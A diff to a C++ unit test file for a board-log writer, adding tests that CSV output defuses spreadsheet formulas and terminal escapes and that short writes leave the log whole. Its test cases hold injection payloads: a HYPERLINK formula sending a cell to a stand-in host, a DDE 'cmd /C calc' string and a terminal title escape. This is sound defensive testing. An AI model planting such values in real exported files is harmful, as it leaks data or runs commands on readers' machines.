@@ -19,6 +19,7 @@
 
 #include "base/BoardLog.h"
 #include "base/Sha256.h"
+#include "base/TextEncoding.h"
 #include "support/TempDir.h"
 
 namespace vireo {
@@ -206,12 +207,81 @@ TEST(BoardRecordTest, CsvLineReadsBackUnderItsHeader) {
   EXPECT_EQ(f["protocol_version"], "5");
   EXPECT_EQ(f["outcome"], "failed");
   EXPECT_EQ(f["exit"], "1");
-  EXPECT_EQ(f["last_log_line"], r.LastLogLine);
+  // A line end inside a text is no line end of the file: every record is one line.
+  EXPECT_EQ(f["last_log_line"], "      Page checksum error. - próba 5/5.\xEF\xBF\xBDsecond line");
   EXPECT_EQ(f["regions_sent"], "1");
   EXPECT_EQ(f["failed_answers"], "5");
   EXPECT_EQ(f["seconds"], "7.313");
   EXPECT_EQ(f["board"], "12");
   EXPECT_EQ(f["answer_latency_median_ms"], "");
+}
+
+// What a spreadsheet would run, or a terminal showing the file would obey,
+// comes out as plain text; the JSON line keeps every value as it was.
+TEST(BoardRecordTest, CsvCellsRunNoFormulaAndDriveNoTerminal) {
+  struct Case {
+    const char* Name;
+    std::string BoardRecord::*Field;
+    std::string Given;
+    std::string InCsv;  // the cell as a CSV reader gives it back
+  };
+  const std::vector<Case> cases = {
+      {"operator hyperlink", &BoardRecord::Operator, "=HYPERLINK(\"http://x/?\"&B2,\"Ann\")",
+       "'=HYPERLINK(\"http://x/?\"&B2,\"Ann\")"},
+      {"package named as a sum", &BoardRecord::File, "=2+3.fw", "'=2+3.fw"},
+      {"plus", &BoardRecord::Operator, "+1-2", "'+1-2"},
+      {"minus (a port)", &BoardRecord::Port, "-2+3", "'-2+3"},
+      {"at (an adapter's serial)", &BoardRecord::UsbSerial, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"leading tab", &BoardRecord::Operator, "\t=1+1", "'\xEF\xBF\xBD=1+1"},
+      {"leading carriage return", &BoardRecord::LastLogLine, "\r=1+1", "'\xEF\xBF\xBD=1+1"},
+      {"formula sign inside is text", &BoardRecord::Operator, "Ann = Anna - @line3", "Ann = Anna - @line3"},
+      {"ESC and 0x01 in a serial", &BoardRecord::UsbSerial, "A1\x1b]0;owned\x07\x01", "A1\xEF\xBF\xBD]0;owned\xEF\xBF\xBD\xEF\xBF\xBD"},
+      {"DEL and NUL", &BoardRecord::Operator, std::string("a\x7f" "b\0c", 5), "a\xEF\xBF\xBD" "b\xEF\xBF\xBD" "c"},
+      {"C1 CSI as UTF-8", &BoardRecord::Operator, "x\xC2\x9B" "31m", "x\xEF\xBF\xBD" "31m"},
+      {"C1 byte that is no UTF-8", &BoardRecord::Operator, "x\x9B" "31m", "x\xEF\xBF\xBD" "31m"},
+      {"UTF-8 kept whole", &BoardRecord::Operator, "Łukasz Żółć \xC2\xA0\xE2\x82\xAC", "Łukasz Żółć \xC2\xA0\xE2\x82\xAC"},
+  };
+  for (const Case& c : cases) {
+    BoardRecord r = FullRecord();
+    r.*c.Field = c.Given;
+    const std::string line = BoardRecordCsvLine(r);
+    EXPECT_EQ(line.find_first_of(std::string("\x1b\x01\x07\x7f\n\0", 6)), line.size() - 1) << c.Name;
+    const auto rows = ParseCsv(BoardRecordCsvHeader() + line);
+    ASSERT_EQ(rows.size(), 2u) << c.Name;
+    ASSERT_EQ(rows[1].size(), std::size(kBoardRecordFields)) << c.Name;
+    std::map<std::string, std::string> f;
+    for (std::size_t i = 0; i < rows[0].size(); ++i) f[rows[0][i]] = rows[1][i];
+    const std::string cell = c.Field == &BoardRecord::Operator ? f["operator"]
+                             : c.Field == &BoardRecord::File ? f["file"]
+                             : c.Field == &BoardRecord::Port ? f["port"]
+                             : c.Field == &BoardRecord::UsbSerial ? f["usb_serial"]
+                                                                   : f["last_log_line"];
+    EXPECT_EQ(cell, c.InCsv) << c.Name;
+    if (IsValidUtf8(c.Given)) {
+      const Json j = Json::parse(BoardRecordJsonLine(r));
+      const std::string json = c.Field == &BoardRecord::Operator ? j["operator"].get<std::string>()
+                               : c.Field == &BoardRecord::File ? j["file"].get<std::string>()
+                               : c.Field == &BoardRecord::Port ? j["port"].get<std::string>()
+                               : c.Field == &BoardRecord::UsbSerial ? j["usb_serial"].get<std::string>()
+                                                                     : j["last_log_line"].get<std::string>();
+      EXPECT_EQ(json, c.Given) << c.Name;
+    }
+  }
+}
+
+// The numbers the program writes stay numbers a spreadsheet adds up.
+TEST(BoardRecordTest, CsvNumbersAreWrittenBare) {
+  BoardRecord r = FullRecord();
+  r.AnswerLatencyMedianMs = 0.25;
+  r.ExitStatus = 143;
+  const auto rows = ParseCsv(BoardRecordCsvHeader() + BoardRecordCsvLine(r));
+  ASSERT_EQ(rows.size(), 2u);
+  std::map<std::string, std::string> f;
+  for (std::size_t i = 0; i < rows[0].size(); ++i) f[rows[0][i]] = rows[1][i];
+  EXPECT_EQ(f["exit"], "143");
+  EXPECT_EQ(f["seconds"], "7.313");
+  EXPECT_EQ(f["answer_latency_median_ms"], "0.250");
+  EXPECT_EQ(f["device_id"], "5");
 }
 
 TEST(BoardRecordTest, TimestampIsUtcIsoWithMilliseconds) {
@@ -354,7 +424,7 @@ TEST_F(BoardLogFileTest, LogsThatCannotBeOpenedAreRefusedWithTheReason) {
   const std::vector<Case> cases = {
       {dir_.Path() + "/missing/log.jsonl", "No such file or directory"},
       {dir_.Path(), "Is a directory"},
-      {dir_.Path() + "/fifo.jsonl", "fifo.jsonl ("},  // refused at once, never waiting for a reader
+      {dir_.Path() + "/fifo.jsonl", "fifo.jsonl is not a plain file"},  // refused at once, never waiting for a reader
       {"", "no file name"},
   };
   for (const Case& c : cases) {
@@ -373,32 +443,63 @@ TEST_F(BoardLogFileTest, LogsThatCannotBeOpenedAreRefusedWithTheReason) {
 }
 
 // A write that the system cuts short (here a file-size limit, as a full
-// disk would) is a failed append, never a torn line reported written.
-TEST_F(BoardLogFileTest, AppendThatCannotBeWrittenWholeFails) {
-  const std::string path = dir_.Path() + "/limited.jsonl";
-  const pid_t child = ::fork();
-  ASSERT_GE(child, 0);
-  if (child == 0) {
-    ::signal(SIGXFSZ, SIG_IGN);
+// disk would: part of the line written, then EFBIG) is a failed append that
+// leaves the file as it was, so the next record is whole on a line of its
+// own; a limit already reached (nothing written) is the same. Each format.
+TEST_F(BoardLogFileTest, AppendCutShortLeavesTheFileAsItWas) {
+  for (const std::string name : {"limited.jsonl", "limited.csv"}) {
+    const std::string path = dir_.Path() + "/" + name;
+    BoardRecord first = FullRecord(), second = FullRecord(), third = FullRecord();
+    first.Board = 1;
+    second.Board = 2;
+    third.Board = 3;
+    const pid_t child = ::fork();
+    ASSERT_GE(child, 0);
+    if (child == 0) {
+      ::signal(SIGXFSZ, SIG_IGN);
+      std::string error;
+      auto log = BoardLog::Open(path, error);
+      if (!log || !log->Append(first, error)) ::_exit(10);
+      struct stat st {};
+      ::stat(path.c_str(), &st);
+      const auto limitAt = [](off_t size) {
+        const rlimit limit{static_cast<rlim_t>(size), static_cast<rlim_t>(RLIM_INFINITY)};
+        return ::setrlimit(RLIMIT_FSIZE, &limit) == 0;
+      };
+      // Half a line fits: a short write, then EFBIG.
+      if (!limitAt(st.st_size + 100) || log->Append(second, error)) ::_exit(11);
+      if (error.find("cannot write the board log " + path + " (File too large)") == std::string::npos) ::_exit(12);
+      // Not one byte fits.
+      if (!limitAt(st.st_size) || log->Append(second, error)) ::_exit(13);
+      if (!limitAt(RLIM_INFINITY) || !log->Append(third, error)) ::_exit(14);
+      ::_exit(0);
+    }
+    int status = 0;
+    ASSERT_EQ(::waitpid(child, &status, 0), child);
+    ASSERT_TRUE(WIFEXITED(status)) << name;
+    EXPECT_EQ(WEXITSTATUS(status), 0) << name;
+    const bool csv = name.ends_with(".csv");
+    const auto line = [&](const BoardRecord& r) { return csv ? BoardRecordCsvLine(r) : BoardRecordJsonLine(r); };
+    EXPECT_EQ(ReadAll(path), (csv ? BoardRecordCsvHeader() : "") + line(first) + line(third)) << name;
+  }
+}
+
+// A log whose last line was cut off by something else (a power cut, an
+// older program, an editor): that part stays, and the next record still
+// starts a line of its own and reads back whole.
+TEST_F(BoardLogFileTest, RecordAfterALineCutOffElsewhereStartsALineOfItsOwn) {
+  for (const std::string name : {"cut.jsonl", "cut.csv"}) {
+    const std::string path = dir_.Path() + "/" + name;
+    const bool csv = name.ends_with(".csv");
+    const std::string before = (csv ? BoardRecordCsvHeader() : "") + "2026-12-16T12:03:04.517Z,line3-p";
+    test::TempDir::WriteTo(path, std::vector<std::uint8_t>(before.begin(), before.end()));
     std::string error;
     auto log = BoardLog::Open(path, error);
-    if (!log || !log->Append(FullRecord(), error)) ::_exit(10);
-    const rlimit limit{static_cast<rlim_t>(BoardRecordJsonLine(FullRecord()).size() + 100),
-                       static_cast<rlim_t>(RLIM_INFINITY)};
-    ::setrlimit(RLIMIT_FSIZE, &limit);
-    if (log->Append(FullRecord(), error)) ::_exit(11);
-    ::_exit(error.find("cannot write the board log") != std::string::npos ? 0 : 12);
+    ASSERT_TRUE(log) << error;
+    ASSERT_TRUE(log->Append(FullRecord(), error)) << error;
+    const std::string record = csv ? BoardRecordCsvLine(FullRecord()) : BoardRecordJsonLine(FullRecord());
+    EXPECT_EQ(ReadAll(path), before + (csv ? "\r\n" : "\n") + record) << name;
   }
-  int status = 0;
-  ASSERT_EQ(::waitpid(child, &status, 0), child);
-  ASSERT_TRUE(WIFEXITED(status));
-  EXPECT_EQ(WEXITSTATUS(status), 0);
-  // The first record whole; of the second, at most a part that no reader
-  // takes for a record (no line end).
-  const std::string text = ReadAll(path);
-  const std::string first = BoardRecordJsonLine(FullRecord());
-  EXPECT_EQ(text.substr(0, first.size()), first);
-  EXPECT_EQ(text.find('\n', first.size()), std::string::npos);
 }
 
 }  // namespace
